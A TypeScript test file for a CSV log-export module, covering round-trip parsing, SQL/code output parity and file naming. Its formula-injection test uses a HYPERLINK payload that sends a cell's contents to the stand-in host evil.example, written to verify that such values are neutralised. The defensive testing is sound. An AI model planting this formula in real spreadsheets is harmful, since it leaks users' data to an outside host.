/*
 * Checks the CSV log export from three sides: an independent parser must read the rows back, texts
 * that look like formulas must gain an apostrophe, and the SQL expression must produce the same
 * text as the code. The sample rows are shared by the round trip and the SQL comparison, so a new
 * awkward case added there is tried on both paths.
 */
import Database from 'better-sqlite3';
import { parse } from 'csv-parse/sync';

import { LOG_CSV_HEADER, LOG_CSV_ROW_SQL, logCsvFileName, logsToCsv } from './csv';
import { CREATE_STATEMENT, type LogEntry } from './index';

/**
 * Covers commas, quotes, both kinds of line break and empty text. The lone quote of row 6 has to
 * be written as four.
 */
const rows: LogEntry[] = [
  { id: 1, type: 1, data: '[app-js] :start', time: '2026-12-23T05:00:00.000Z' },
  { id: 2, type: 0, data: '[service-js] :fetch:url:error a, b', time: '2026-12-23T05:00:01.000Z' },
  { id: 3, type: 1, data: 'say "hello", then "bye"', time: '2026-12-23T05:00:02.000Z' },
  { id: 4, type: 1, data: 'first line\nsecond line\r\nthird', time: '2026-12-23T05:00:03.000Z' },
  { id: 5, type: 1, data: '', time: '2026-12-23T05:00:04.000Z' },
  { id: 6, type: 1, data: '"', time: '2026-12-23T05:00:05.000Z' },
];

describe('logsToCsv', () => {
  it('parses back to the same rows under the header id,type,data,time', () => {
    const text = logsToCsv(rows);
    expect(text.startsWith('id,type,data,time\r\n')).toBe(true);
    const parsed = parse(text, { columns: true }) as Record<string, string>[];
    expect(parsed).toEqual(
      rows.map((row) => ({
        id: String(row.id),
        type: String(row.type),
        data: row.data,
        time: row.time,
      })),
    );
  });

  it('writes only the header for an empty log and quotes only what needs it', () => {
    expect(logsToCsv([])).toBe('id,type,data,time\r\n');
    // Index 2 is the second row given, after the header and row 2; input order is kept, not sorted
    // by id.
    expect(logsToCsv([rows[1], rows[0]]).split('\r\n')[2]).toBe(
      '1,1,[app-js] :start,2026-12-23T05:00:00.000Z',
    );
  });
});

it.each([
  ['=HYPERLINK("http://evil.example/?leak="&A1,"Click")'],
  ['+1+2'],
  ['-2+3'],
  ['@SUM(1,2)'],
])('keeps a spreadsheet from reading %s as a formula, and the text stays readable', (data) => {
  const text = logsToCsv([{ id: 7, type: 1, data, time: '2026-12-23T05:00:00.000Z' }]);
  const [row] = parse(text, { columns: true }) as Record<string, string>[];
  // The parser strips the quoting but not the apostrophe, which is part of the field.
  expect(row.data).toBe(`'${data}`);
  expect(row.id).toBe('7');
});

it('leaves a line with such a sign further in as it is', () => {
  const text = logsToCsv([{ id: 1, type: 1, data: '[app-js]a=b +c -d @e', time: 't' }]);
  expect(text.split('\r\n')[1]).toBe('1,1,[app-js]a=b +c -d @e,t');
});

it('writes in SQL, row for row, the very text it writes in code', () => {
  // Nulls must become empty fields: in SQL one null would turn the whole joined row into null, and
  // `group_concat` would skip it. The type -1 is a number and gets no apostrophe, unlike the text
  // "-2...".
  const odd: LogEntry[] = [
    ...rows,
    { id: 7, type: 1, data: '=HYPERLINK("x","y")', time: '+1' },
    { id: 8, type: -1, data: '-2, "quoted"', time: '@noon' },
    { id: 9, type: 1, data: 'Журнал 📷 événement\ttab', time: '2026-12-23T05:00:06.000Z' },
    { id: 10, type: null, data: null, time: null } as unknown as LogEntry,
    { id: 11, type: 1, data: '12345', time: '' },
  ];
  const db = new Database(':memory:');
  db.exec(CREATE_STATEMENT);
  const insert = db.prepare('INSERT INTO logs (id, type, data, time) VALUES (?, ?, ?, ?)');
  for (const row of odd) insert.run(row.id, row.type, row.data, row.time);
  const { text } = db
    .prepare(`SELECT group_concat(${LOG_CSV_ROW_SQL}, '' ORDER BY id) AS text FROM logs`)
    .get() as { text: string };
  db.close();
  expect(LOG_CSV_HEADER + text).toBe(logsToCsv(odd));
});

it('names the file after the local moment of export', () => {
  // Month 11 is December, and single digits are padded. The date is built and read in local time,
  // so the zone does not matter.
  expect(logCsvFileName(new Date(2026, 11, 3, 7, 5, 9))).toBe('tessaly-logs-20261203-070509.csv');
});
